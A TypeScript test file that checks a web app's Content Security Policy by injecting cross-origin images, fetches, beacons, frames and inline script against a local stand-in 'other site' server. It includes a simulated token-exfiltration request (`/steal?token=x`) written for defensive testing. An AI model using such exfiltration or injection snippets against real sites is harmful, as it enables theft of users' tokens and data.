/*
 * Checks that the browser enforces the policy of the app's page. A second local server plays
 * another site and notes every request that reaches it. One group of tests makes the app's page
 * load, send or run things, and expects a violation event and no arrival at that server. The last
 * test turns the roles round and has the other site put the app in a frame.
 */
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { afterFrames } from './support/conditions';
import { openPhone, type Phone, waitForRoute } from './support/phone';
import { phoneSuite } from './support/suite';

const suite = phoneSuite();

/** A site of another origin: it counts what reaches it, and serves a page that frames the app. */
let elsewhere: Server;
/**
 * Known only once the server listens, because port 0 lets the system choose a free one. Tests must
 * read it while they run, not while they are being declared.
 */
let elsewhereUrl: string;
/**
 * Never emptied, so a test compares just what was added since it began.
 */
const reached: string[] = [];

beforeAll(async () => {
  elsewhere = createServer((request, response) => {
    reached.push(request.url ?? '');
    if (request.url === '/framing.html') {
      response.writeHead(200, { 'Content-Type': 'text/html' });
      response.end(
        `<!doctype html><iframe id="app" src="${suite.service.url}/" width="375" height="600"></iframe>`,
      );
      return;
    }
    // The open CORS header and the 200 status rule out other reasons for a failed load, so a
    // refusal can be put down to the app's own policy.
    response.writeHead(200, { 'Content-Type': 'image/png', 'Access-Control-Allow-Origin': '*' });
    response.end();
  });
  await new Promise<void>((listening) => elsewhere.listen(0, '127.0.0.2', listening));
  // 127.0.0.2 is another host than the app's 127.0.0.1, on another port besides
  elsewhereUrl = `http://127.0.0.2:${(elsewhere.address() as AddressInfo).port}`;
});

afterAll(() => new Promise<void>((closed) => elsewhere.close(() => closed())));

declare global {
  interface Window {
    __violations?: string[];
  }
}

/** What the app's page is made to do, as injected markup or script could. */
const INJECTED: [string, string, (url: string) => void][] = [
  [
    'a picture from another host',
    'img-src',
    (url) => {
      const img = document.createElement('img');
      img.src = `${url}/pixel.png`;
      document.body.append(img);
    },
  ],
  [
    'a request to another host',
    'connect-src',
    (url) => {
      // A refused fetch rejects, and the empty catch keeps that from surfacing as an unhandled
      // rejection.
      void fetch(`${url}/steal?token=x`).catch(() => {});
    },
  ],
  [
    'a beacon to another host',
    'connect-src',
    (url) => {
      navigator.sendBeacon(`${url}/beacon`, 'x');
    },
  ],
  [
    'a frame of a plain-http page elsewhere',
    'frame-src',
    (url) => {
      const frame = document.createElement('iframe');
      frame.src = `${url}/page.html`;
      document.body.append(frame);
    },
  ],
  [
    'an inline script',
    'script-src-elem',
    () => {
      const script = document.createElement('script');
      script.textContent = 'window.__ran = true';
      document.body.append(script);
    },
  ],
];

describe("the app's page policy", () => {
  let phone: Phone;

  beforeAll(async () => {
    phone = await openPhone(suite.browser, suite.service.url);
    await waitForRoute(phone.page, '/phone_number_log_in');
    // The listener lives on the one page shared by the whole group, so the list keeps growing from
    // case to case.
    await phone.page.evaluate(() => {
      window.__violations = [];
      document.addEventListener('securitypolicyviolation', (event) => {
        window.__violations?.push(event.effectiveDirective);
      });
    });
  });

  afterAll(() => phone.close());

  it.each(INJECTED)(
    'refuses %s to another host before it leaves the page',
    async (_name, directive, inject) => {
      const { page } = phone;
      const before = reached.length;
      const seen = (await page.evaluate(() => window.__violations?.length)) ?? 0;
      // The function is sent to the page as source text, so it can use its argument and the page's
      // globals but no variable of this file.
      await page.evaluate(inject, elsewhereUrl);
      // The event comes a little after the attempt, hence the poll. With two violations already
      // seen, the slice from index 2 has to hold exactly this one directive.
      await expect.poll(() => page.evaluate((n) => window.__violations?.slice(n), seen)).toEqual([directive]);
      // A request that did get out would arrive a moment later, so the server's list is read only
      // after this wait.
      await afterFrames(page);
      expect(reached.slice(before)).toEqual([]);
      expect(await page.evaluate(() => (window as { __ran?: boolean }).__ran)).toBeUndefined();
    },
  );
});

it('cannot be framed by a page of another origin', async () => {
  const phone = await openPhone(suite.browser, elsewhereUrl);
  const { page } = phone;
  await page.goto(`${elsewhereUrl}/framing.html`);
  // The browser reports the refused frame on the console, and that line is the signal that the
  // decision has been made.
  await expect
    .poll(() => phone.console.some((line) => line.includes('frame-ancestors')), { timeout: 15_000 })
    .toBe(true);
  const framed = page.frames().find((frame) => frame !== page.mainFrame());
  expect(framed).toBeDefined();
  // The frame element still exists after a refusal, so the test checks that it did not end up at
  // the app's address and holds none of the app's screens.
  expect(framed?.url()).not.toBe(`${suite.service.url}/`);
  expect(await page.frameLocator('#app').locator('[data-route]').count()).toBe(0);
  await phone.close();
});
